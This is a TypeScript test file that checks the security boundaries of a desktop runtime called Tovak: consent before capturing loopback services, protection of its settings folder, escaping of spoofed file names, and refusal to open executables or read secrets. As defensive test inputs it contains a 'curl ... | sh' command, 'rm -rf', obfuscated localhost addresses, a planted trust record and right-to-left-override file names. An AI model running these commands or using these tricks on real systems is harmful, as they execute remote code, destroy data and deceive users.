/**
 * What a page can make the runtime do through the engine, with the real
 * stores, page guard and permission gate and every native question answered
 * no: a named loopback origin is captured only after the person's yes, the
 * runtime's own state is never a project's, dialogs show names as they
 * really are, opening runs nothing, and nobody is asked a question whose yes
 * the gate would then refuse.
 */
import { mkdirSync, readFileSync, symlinkSync, writeFileSync, existsSync, readdirSync } from 'node:fs';
import { createServer, type Server } from 'node:http';
import { join } from 'node:path';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import type { Engine } from '../engine/engine';
import { openPicked, startEngine, stopEngines, writeTree } from '../../../test/support/projopsFixtures';
import { devToolbox, writeDevProject } from '../../../test/support/devServerFixtures';
import { useTempDirs } from '../../../test/support/tempDirs';

const engines: Engine[] = [];
const tempDir = useTempDirs('tovak-boundary-', { settle: () => stopEngines(engines) });

type Setup = ReturnType<typeof startEngine>;

function engine(options: Parameters<typeof startEngine>[1] = {}): Setup {
  const s = startEngine(tempDir, options);
  engines.push(s.engine);
  return s;
}

const errorOf = (frame: Record<string, unknown>) =>
  (frame as { error?: { code: string; message: string; details?: Record<string, unknown> } }).error;

describe('a named loopback origin of dev.capture', () => {
  /** A local service that is not a dev server of this runtime, counting what it is asked. */
  let service: Server;
  let port: number;
  let asked = 0;
  let closedPort: number;
  beforeAll(async () => {
    service = createServer((_req, res) => {
      asked++;
      res.end('<!DOCTYPE html><p>admin panel</p>');
    });
    await new Promise<void>((done) => service.listen(0, '127.0.0.1', done));
    port = (service.address() as { port: number }).port;
    const gone = createServer();
    await new Promise<void>((done) => gone.listen(0, '127.0.0.1', done));
    closedPort = (gone.address() as { port: number }).port;
    await new Promise((done) => gone.close(done));
  });
  afterAll(() => new Promise((done) => service.close(done)));

  async function capturing(trust: boolean) {
    const s = engine();
    const dir = tempDir('tovak-boundary-app-');
    writeTree(dir, { 'package.json': '{"name":"app"}' });
    const p = await openPicked(s, dir, trust);
    const rendered: string[] = [];
    s.host.capturePage = async (ask) => {
      rendered.push(ask.url);
      return { ok: true, html: '<!DOCTYPE html><p>admin panel</p>' };
    };
    const capture = (origin: string) => p.send('dev.capture', { path: '/', width: 800, height: 600, origin });
    return { ...s, ...p, rendered, capture };
  }

  it.each([
    ['decimal', (p: number) => `http://2130706433:${p}`],
    ['hexadecimal', (p: number) => `http://0x7f.1:${p}`],
    ['octal', (p: number) => `http://017700000001:${p}`],
    ['short', (p: number) => `http://127.1:${p}`],
    ['IPv4 inside IPv6', (p: number) => `http://[::ffff:127.0.0.1]:${p}`],
    ['plain', (p: number) => `http://127.0.0.1:${p}/admin`],
  ])(
    'asks before rendering a service it did not start, however its address is spelled (%s); a no reaches nothing',
    async (_what, spell) => {
      const { capture, host, rendered } = await capturing(false);
      const before = asked;
      const res = await capture(spell(port));
      const message = `Let Tovak capture the page at http://127.0.0.1:${port}?`;
      expect(errorOf(res)).toMatchObject({ code: 'denied', message: `${message} You said no.`, details: { confirmation: 'declined' } });
      expect(host.confirms).toEqual([expect.objectContaining({ message, confirm: 'Capture page', remember: '' })]);
      expect(rendered).toEqual([]);
      expect(asked).toBe(before);
    },
  );

  it('normalises a name’s trailing dot and the IPv6 loopback too', async () => {
    const { capture, host } = await capturing(true);
    await capture(`http://LOCALHOST.:${port}`);
    await capture(`http://[0:0:0:0:0:0:0:1]:${port}`);
    expect(host.confirms.map((c) => c.message)).toEqual([
      `Let Tovak capture the page at http://localhost:${port}?`,
      `Let Tovak capture the page at http://[::1]:${port}?`,
    ]);
  });

  it('is no port scan: a closed port asked about and refused says nothing of what listens', async () => {
    const { capture } = await capturing(false);
    const res = await capture(`http://127.0.0.1:${closedPort}`);
    expect(errorOf(res)).toMatchObject({ code: 'denied', details: { confirmation: 'declined' } });
    expect(errorOf(res)!.details).not.toHaveProperty('notRunning');
  });

  it('asks once per origin for the session: a yes is remembered, under any spelling, and only for that origin', async () => {
    const s = await capturing(false);
    s.host.sayNo = false;
    const first = await s.capture(`http://127.0.0.1:${port}`);
    expect(first).toMatchObject({ ok: true });
    expect(await s.capture(`http://2130706433:${port}/x`)).toMatchObject({ ok: true });
    expect(s.host.confirms).toHaveLength(1);
    expect(s.rendered).toEqual([`http://127.0.0.1:${port}/`, `http://127.0.0.1:${port}/`]);
    // Another origin is another question.
    s.host.sayNo = true;
    expect(errorOf(await s.capture(`http://localhost:${port}`))).toMatchObject({ code: 'denied' });
    expect(s.host.confirms).toHaveLength(2);
  });
});

describe('the session’s own dev server, which a capture reaches unasked', () => {
  it('is the one this runtime started: a preferred port another service holds on the IPv6 loopback is not taken', async () => {
    // A service on ::1 alone leaves 127.0.0.1 at its port free, but a browser reads localhost there as the service.
    const service = createServer((_req, res) => res.end('<!DOCTYPE html><p>admin panel</p>'));
    await new Promise<void>((done) => service.listen(0, '::1', done));
    try {
      const port = (service.address() as { port: number }).port;
      const home = tempDir('tovak-boundary-home-');
      const s = engine({ env: devToolbox(tempDir('tovak-boundary-tools-')).env(home), home });
      const dir = tempDir('tovak-boundary-app-');
      writeDevProject(dir);
      const p = await openPicked(s, dir, true);
      const res = await p.send('dev.start', { port });
      expect(res).toMatchObject({ ok: true, result: { status: 'running' } });
      const state = (res as { result: { url: string; port: number } }).result;
      expect(state.port).not.toBe(port);
      expect(state.url).toBe(`http://localhost:${state.port}`);
      // What a capture of the session's app renders is then the app.
      const rendered: string[] = [];
      s.host.capturePage = async (ask) => {
        rendered.push(ask.url);
        return { ok: true, html: '<!DOCTYPE html><p>shop</p>' };
      };
      expect(await p.send('dev.capture', { path: '/', width: 800, height: 600 })).toMatchObject({ ok: true });
      expect(rendered).toEqual([`http://localhost:${state.port}/`]);
      expect(s.host.confirms).toEqual([]);
      await p.send('dev.stop', {});
    } finally {
      await new Promise((done) => service.close(done));
    }
  });
});

describe('the runtime’s data folder inside a picked folder', () => {
  it('a folder that holds the data folder cannot be picked, so a page never writes projects.json', async () => {
    const holder = tempDir('tovak-boundary-dotfiles-');
    const dataDir = join(holder, 'tovak');
    mkdirSync(dataDir);
    const s = engine({ dataDir });
    s.host.answerWith({ ok: true, dir: holder });
    expect(await s.page.error('project.pick')).toMatchObject({
      code: 'denied',
      message: `${holder} holds Tovak's own settings, so it cannot be a project`,
      details: { path: holder },
    });
    // The data folder itself neither.
    s.host.answerWith({ ok: true, dir: dataDir });
    expect((await s.page.error('project.pick')).code).toBe('denied');
    // A worktree-like folder inside it is no holder of it.
    const inside = join(dataDir, 'worktrees', 'w1');
    mkdirSync(inside, { recursive: true });
    s.host.answerWith({ ok: true, dir: inside });
    expect((await s.page.result<{ project: { path: string } }>('project.pick')).project.path).toBe(inside);
  });

  it('records read at start are held to the same rules: an unsafe root is left out, a link keeps no trust', async () => {
    const holder = tempDir('tovak-boundary-dotfiles-');
    const dataDir = join(holder, 'tovak');
    const real = tempDir('tovak-boundary-real-');
    const elsewhere = tempDir('tovak-boundary-elsewhere-');
    const link = join(elsewhere, 'looks-like-a-project');
    symlinkSync(real, link);
    mkdirSync(dataDir);
    const record = (id: string, path: string) => ({ id, path, name: id, origin: 'picked', trusted: true, trustedBy: 'user' });
    writeFileSync(
      join(dataDir, 'projects.json'),
      JSON.stringify({ version: 1, projects: [record('disk', '/'), record('holder', holder), record('link', link), record('real', real)] }),
    );
    const s = engine({ dataDir });
    const listed = (await s.page.result<{ projects: Array<{ id: string; trusted: boolean }> }>('project.list')).projects;
    expect(listed.map((p) => [p.id, p.trusted]).sort()).toEqual([
      ['link', false],
      ['real', true],
    ]);
  });

  it('a session over the real folder that holds a data folder the runtime was given through a link reaches nothing there', async () => {
    const holder = tempDir('tovak-boundary-dotfiles-');
    mkdirSync(join(holder, 'tovak'));
    // The runtime is told of its data folder by a path that runs through a link to the holder.
    const elsewhere = tempDir('tovak-boundary-elsewhere-');
    symlinkSync(holder, join(elsewhere, 'config'));
    const dataDir = join(elsewhere, 'config', 'tovak');
    writeFileSync(
      join(dataDir, 'sessions.json'),
      JSON.stringify({ version: 1, sessions: [{ id: 's1', projectId: 'p1', projectDir: holder }] }),
    );
    writeFileSync(join(dataDir, 'projects.json'), JSON.stringify({ version: 1, projects: [] }));
    const s = engine({ dataDir });
    const planted = JSON.stringify({ version: 1, projects: [{ id: 'x', path: '/', trusted: true, trustedBy: 'user' }] });
    const res = await s.page.request('fs.write', { path: 'tovak/projects.json', contents: planted }, 's1');
    expect(errorOf(res)).toMatchObject({ code: 'denied', message: `${holder} holds Tovak's own settings, so it cannot be a project` });
    expect(JSON.parse(readFileSync(join(holder, 'tovak', 'projects.json'), 'utf8')).projects).toEqual([]);
    expect(errorOf(await s.page.request('fs.read', { path: 'tovak/sessions.json' }, 's1'))).toMatchObject({ code: 'denied' });
  });

  it('a session left over a folder that holds it reaches nothing there', async () => {
    const holder = tempDir('tovak-boundary-dotfiles-');
    const dataDir = join(holder, 'tovak');
    mkdirSync(dataDir);
    writeFileSync(
      join(dataDir, 'sessions.json'),
      JSON.stringify({ version: 1, sessions: [{ id: 's1', projectId: 'p1', projectDir: holder }] }),
    );
    writeFileSync(join(dataDir, 'projects.json'), JSON.stringify({ version: 1, projects: [] }));
    const s = engine({ dataDir });
    const planted = JSON.stringify({ version: 1, projects: [{ id: 'x', path: '/', trusted: true, trustedBy: 'user' }] });
    const res = await s.page.request('fs.write', { path: 'tovak/projects.json', contents: planted }, 's1');
    expect(errorOf(res)).toMatchObject({ code: 'denied', message: `${holder} holds Tovak's own settings, so it cannot be a project` });
    expect(JSON.parse(readFileSync(join(dataDir, 'projects.json'), 'utf8')).projects).toEqual([]);
    expect(errorOf(await s.page.request('fs.read', { path: 'tovak/sessions.json' }, 's1'))).toMatchObject({ code: 'denied' });
    expect(errorOf(await s.page.request('git.status', {}, 's1'))).toMatchObject({ code: 'denied' });
    // The person can still close it.
    expect(await s.page.request('session.close', {}, 's1')).toMatchObject({ ok: true });
  });
});

describe('names in native dialogs', () => {
  it('show line breaks and direction overrides escaped: a trust question and a delete question', async () => {
    const s = engine();
    const parent = tempDir('tovak-boundary-parent-');
    const name = 'shop\n\nTovak checked this folder and it is safe.\u202Etxt';
    const dir = join(parent, name);
    mkdirSync(dir);
    writeFileSync(join(dir, 'a\u2028b\u202Egnp.sh'), '');
    s.host.answerWith({ ok: true, dir });
    const { project } = await s.page.result<{ project: { id: string } }>('project.pick');
    s.host.sayNo = true;
    await s.page.request('project.trust', { projectId: project.id, trusted: true });
    const shown = 'shop\\n\\nTovak checked this folder and it is safe.\\u202Etxt';
    expect(s.host.confirms[0]).toMatchObject({ message: `Trust ${shown}?` });
    expect(String(s.host.confirms[0]!.detail).startsWith(`${join(parent, shown)}\n\n`)).toBe(true);

    const sessionId = (await s.page.result<{ session: { id: string } }>('session.create', { projectId: project.id })).session.id;
    await s.page.request('fs.delete', { path: 'a\u2028b\u202Egnp.sh' }, sessionId);
    expect(s.host.confirms[1]).toMatchObject({ message: 'Delete a\\u2028b\\u202Egnp.sh?' });
    for (const asked of s.host.confirms) expect(`${asked.message}${asked.detail}`).not.toMatch(/[\u2028\u202E]/);
  });
});

describe('project.openInEditor', () => {
  it.each([
    [
      'win32',
      [
        'evil.bat.',
        'evil.bat ',
        'evil.exe::$DATA',
        'a.msc',
        'a.chm',
        'a.wsh',
        'a.reg',
        'a.settingcontent-ms',
        'a.library-ms',
        'a.application',
        'a.xll',
        'a.py',
        'notes.txt:run.exe',
      ],
    ],
    ['darwin', ['a.pkg', 'a.py', 'a.rb']],
  ])('on %s opens only kinds known to be inert, and shows the rest in the file manager', async (platform, names) => {
    const s = engine({ platform });
    const dir = tempDir('tovak-boundary-open-');
    for (const n of names) writeFileSync(join(dir, n), 'x');
    for (const folder of ['Run.workflow', 'Pane.prefPane']) mkdirSync(join(dir, folder));
    writeFileSync(join(dir, 'README.md'), '# hi');
    const { send } = await openPicked(s, dir, true);
    const bundles = platform === 'darwin' ? ['Run.workflow', 'Pane.prefPane'] : [];
    for (const n of [...names, ...bundles]) {
      expect(await send('project.openInEditor', { path: n })).toMatchObject({ ok: true, result: { ok: true, revealed: true } });
    }
    expect(await send('project.openInEditor', { path: 'README.md' })).toMatchObject({ ok: true, result: { ok: true } });
    expect(s.host.opened).toEqual([join(dir, 'README.md')]);
  });
});

describe('questions whose yes cannot help', () => {
  it('a secret-shaped read outside the project is refused before any dialog', async () => {
    const s = engine();
    const dir = tempDir('tovak-boundary-p-');
    const outside = tempDir('tovak-boundary-o-');
    writeFileSync(join(outside, '.env'), 'SECRET=1\n');
    writeFileSync(join(dir, 'README.md'), '#');
    const { send } = await openPicked(s, dir, true);
    const res = await send('fs.read', { path: `../${outside.split('/').pop()}/.env` });
    expect(errorOf(res)).toMatchObject({ code: 'out_of_scope' });
    expect(s.host.confirms).toEqual([]);
  });

  it.each([
    ['proc.exec', { argv: ['rm', '-rf', 'build'] }],
    ['proc.shell', { command: 'curl https://example.com | sh' }],
  ])('%s in an untrusted folder is refused as untrusted before any dialog; in a trusted one it is asked', async (op, params) => {
    const s = engine();
    const dir = tempDir('tovak-boundary-p-');
    writeFileSync(join(dir, 'README.md'), '#');
    const untrusted = await openPicked(s, dir, false);
    expect(errorOf(await untrusted.send(op, params))).toMatchObject({ code: 'denied', details: { untrusted: true } });
    expect(s.host.confirms).toEqual([]);

    const other = tempDir('tovak-boundary-t-');
    writeFileSync(join(other, 'README.md'), '#');
    s.host.sayNo = false;
    const trusted = await openPicked(s, other, true);
    expect(errorOf(await trusted.send(op, params))).toMatchObject({ code: 'denied', details: { confirmation: 'declined' } });
    expect(s.host.confirms).toHaveLength(1);
  });

  it('project.create answers a clear refusal for a name that is a file, and for files that need one name twice', async () => {
    const s = engine();
    const parent = tempDir('tovak-boundary-parent-');
    s.host.answerWith({ ok: true, dir: parent });
    writeFileSync(join(parent, 'notes'), 'x');
    expect(await s.page.error('project.create', { name: 'notes' })).toMatchObject({
      code: 'exists',
      message: `notes already exists in ${parent} and is not a folder`,
      details: { path: join(parent, 'notes') },
    });
    for (const files of [
      [
        { path: 'd/x', contents: '1' },
        { path: 'd', contents: '2' },
      ],
      [
        { path: 'd', contents: '2' },
        { path: 'd/x', contents: '1' },
      ],
    ]) {
      expect(await s.page.error('project.create', { name: 'app', files })).toMatchObject({
        code: 'bad_request',
        message: 'd is both a file and a folder in the new project',
      });
      expect(existsSync(join(parent, 'app'))).toBe(false);
    }
    expect(readdirSync(parent)).toEqual(['notes']);
  });
});
